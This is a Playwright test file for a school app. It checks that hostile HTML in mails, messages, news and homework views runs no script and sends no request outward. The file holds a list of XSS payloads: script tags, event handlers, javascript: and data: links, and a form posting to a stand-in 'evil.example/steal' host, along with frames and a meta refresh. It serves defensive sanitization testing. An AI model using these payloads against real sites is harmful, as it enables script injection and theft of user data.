// Hostile HTML in every place the server sends HTML (mails, school messages,
// news and event descriptions, homework, homework-calendar items): nothing in
// it runs, nothing moves the app's page elsewhere, the words still show, and
// the only addresses that open are the allowed web links it holds.
import assert from 'node:assert/strict';
import { test } from 'node:test';
import type { Page } from 'playwright-core';
import { signedInContext } from './everyScreen';
import { demoForFile, screenshot, schoolNow } from './harness';

/**
 * One demo server and one browser serve every place below; only the browser context is new for
 * each.
 */
const demo = demoForFile();

/**
 * attack waits for these words before it taps anything. A place that drops the whole text
 * therefore fails with a timeout instead of passing because it held nothing to tap.
 */
const MARKER = 'Hostile marker words';
/**
 * The request handler, the list of opened tabs and the list of requests are all compared with this
 * address. Another host here also needs the pattern in watched to match it, or its request would
 * go out to the real network.
 */
const ALLOWED_LINK = 'https://allowed.example/page';
// Every trick at once; each would set window.__ran or leave the app if it worked.
const HOSTILE = [
  `<p>${MARKER}</p>`,
  '<script>window.__ran = "script"</script>',
  '<img src="/nothing-here.png" onerror="window.__ran = \'onerror\'" alt="broken">',
  '<svg onload="window.__ran = \'svg\'"><circle r="5"></circle></svg>',
  '<a href="javascript:window.__ran=\'js-link\'">js link</a>',
  '<a href="JaVaScRiPt:window.__ran=\'js-link-2\'">js link two</a>',
  '<a href="data:text/html,<script>alert(1)</script>">data link</a>',
  `<a href="${ALLOWED_LINK}">web link</a>`,
  '<div onclick="window.__ran = \'onclick\'" onmouseover="window.__ran = \'hover\'">hover words</div>',
  '<img src="/nothing.png" usemap="#m" alt="map"><map name="m"><area shape="rect" coords="0,0,400,400" href="javascript:window.__ran=\'area\'" alt="area"></map>',
  '<form action="https://evil.example/steal" method="post"><input name="q" value="x"><button type="submit">form button</button></form>',
  '<iframe src="https://evil.example/frame" srcdoc="<script>parent.__ran=\'iframe\'</script>"></iframe>',
  '<object data="https://evil.example/o"></object><embed src="https://evil.example/e">',
  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<base href="https://evil.example/">',
  '<img src="https://evil.example/huge.png" width="50000" height="50000" alt="huge">',
  '<style>body { display: none }</style>',
].join('\n');

/**
 * The listeners set up by watched append to these lists while the page is in use. evil also holds
 * requests for the allowed link, so an entry there is a problem only if it starts with another
 * address.
 */
interface Watch {
  dialogs: string[];
  opened: string[];
  evil: string[];
  errors: string[];
}

/**
 * Call it before the content is opened: listeners and routes see only what happens after they are
 * attached. check therefore runs it between the sign-in and the opening of the place.
 */
async function watched(page: Page): Promise<Watch> {
  const w: Watch = { dialogs: [], opened: [], evil: [], errors: [] };
  page.on('dialog', (d) => {
    w.dialogs.push(d.message());
    // With a dialog listener attached, Playwright leaves closing to that listener. A dialog left
    // open would stall the click that raised it, so it is noted and then dismissed.
    void d.dismiss();
  });
  page.on('pageerror', (e) => w.errors.push(String(e)));
  // This event reports new tabs, not the app's own page, whose address attack checks separately. A
  // tab may still be at about:blank when it is reported, so its later navigations are recorded
  // too, and attack skips the blank entry.
  page.context().on('page', (p) => {
    w.opened.push(p.url());
    p.on('framenavigated', (f) => w.opened.push(f.url()));
  });
  await page.context().route(/evil\.example|allowed\.example/, async (route) => {
    w.evil.push(route.request().url());
    if (route.request().url().startsWith(ALLOWED_LINK)) await route.fulfill({ status: 200, contentType: 'text/plain', body: 'elsewhere' });
    else await route.abort();
  });
  return w;
}

/** Taps every link and handler-bearing text the content shows, then checks the page. */
async function attack(page: Page, where: string, w: Watch, origin: string): Promise<string[]> {
  // Problems are collected rather than asserted, so one bad place does not hide those found in the
  // others.
  const found: string[] = [];
  await page.getByText(MARKER).filter({ visible: true }).first().waitFor({ timeout: 15000 });
  // Remembered before the taps: where the content shows no web link, the missing tab at the end is
  // no problem.
  const webLink = (await page.getByText('web link', { exact: true }).filter({ visible: true }).count()) > 0;
  for (const label of ['js link', 'js link two', 'data link', 'hover words', 'form button', 'web link']) {
    const target = page.getByText(label, { exact: true }).filter({ visible: true }).first();
    // Content may arrive with some of its elements removed, and a label that is not shown leaves
    // nothing to tap.
    if ((await target.count()) === 0) continue;
    // The hover is what would set off onmouseover. Failures of hover and click are swallowed, so
    // that one covered or vanished element does not end the round.
    await target.hover().catch(() => undefined);
    await target.click({ timeout: 3000 }).catch(() => undefined);
    await page.waitForTimeout(300);
  }
  await page.waitForTimeout(800);
  // Each trick stores its own name, so the finding says which one worked, as in "mail: onerror
  // ran". Undefined means that none did.
  const ran = await page.evaluate(() => (window as unknown as { __ran?: string }).__ran);
  if (ran !== undefined) found.push(`${where}: ${ran} ran`);
  // Only the origin is compared, since the app may change its own path while a place is open.
  if (new URL(page.url()).origin !== origin) found.push(`${where}: the app's page went to ${page.url()}`);
  if (w.dialogs.length) found.push(`${where}: a dialog opened (${w.dialogs.join(', ')})`);
  // Frames that carry a data-testid are passed over; any other iframe counts. The query sees the
  // page's own document, not the inside of a frame.
  const live = await page.evaluate(() => document.querySelectorAll('iframe:not([data-testid]), object, embed, form, script[src*="evil"], meta[http-equiv]').length);
  if (live) found.push(`${where}: ${live} frames, forms or refreshes in the document`);
  // The limit is 585 px. A little overflow passes, while the 50000 px picture laid out at its own
  // width would go far beyond it.
  const width = await page.evaluate(() => document.documentElement.scrollWidth);
  if (width > 390 * 1.5) found.push(`${where}: the page grew ${width} px wide`);
  for (const url of w.opened.filter((u) => u !== 'about:blank')) {
    if (url !== ALLOWED_LINK && !url.startsWith(`${ALLOWED_LINK}`)) found.push(`${where}: opened ${url}`);
  }
  // The allow-list still lets a plain web link through, in a tab of its own.
  if (webLink && !w.opened.includes(ALLOWED_LINK)) found.push(`${where}: the allowed web link did not open`);
  // Only the allowed web link may be asked for from the outside world (the huge picture is dropped or refused).
  for (const url of w.evil) if (!url.startsWith(ALLOWED_LINK)) found.push(`${where}: requested ${url}`);
  return found;
}

test('hostile HTML in mails, school messages, news, homework and homework-calendar items runs nothing and navigates nowhere', async () => {
  await demo.server.admin('html-everywhere', { html: HOSTILE });
  const origin = new URL(demo.server.url).origin;
  const found: string[] = [];
  const places: string[] = [];
  const check = async (account: string, where: string, open: (page: Page) => Promise<void>) => {
    const { context, page } = await signedInContext(demo.browser, demo.server.url, account);
    try {
      const w = await watched(page);
      await open(page);
      found.push(...(await attack(page, where, w, origin)));
      places.push(where);
      await screenshot(page, `hostile-${where.replace(/\W+/g, '-')}`);
    } finally {
      await context.close();
    }
  };
  const visible = (page: Page, css: string) => page.locator(`${css}:visible`).first();

  await check('parent.khalid', 'mail', async (page) => {
    await page.goto(`${demo.server.url}/inbox`);
    await visible(page, '[data-testid^="mail-"]').click({ timeout: 20000 });
  });
  await check('parent.khalid', 'school message', async (page) => {
    await page.goto(`${demo.server.url}/school-messages`);
    await visible(page, '[data-testid="school-message"]').click({ timeout: 20000 });
  });
  await check('parent.khalid', 'news item', async (page) => {
    await page.goto(`${demo.server.url}/news`);
    await visible(page, '[data-testid="single-news-card"]').click({ timeout: 20000 });
  });
  await check('student.omar', 'homework', async (page) => {
    await page.goto(`${demo.server.url}/homework`);
    await visible(page, '[data-testid="homework-count"]').click({ timeout: 20000 });
    await visible(page, '[data-testid="homework-entry"]').click({ timeout: 20000 });
  });
  await check('student.omar', 'homework-calendar item', async (page) => {
    await page.goto(`${demo.server.url}/homework-calendar`);
    await visible(page, '[data-testid="homework-month"]').waitFor({ timeout: 20000 });
    // The demo month has items on the 10th (see the seed).
    const now = schoolNow();
    const tenth = `${now.getFullYear()}-${String(now.getMonth() + 1).padStart(2, '0')}-10`;
    await visible(page, `[data-testid="homework-month.day_${tenth}"]`).click();
    await visible(page, '[data-testid="monthly-calender-details"]').waitFor({ timeout: 10000 });
  });
  console.log(`hostile content: ${places.length} places (${places.join(', ')}) opened with scripts, handlers, javascript: and data: links, an image map, a form, frames, a refresh and a huge picture; ${found.length} problems`);
  assert.deepEqual(found, []);
});
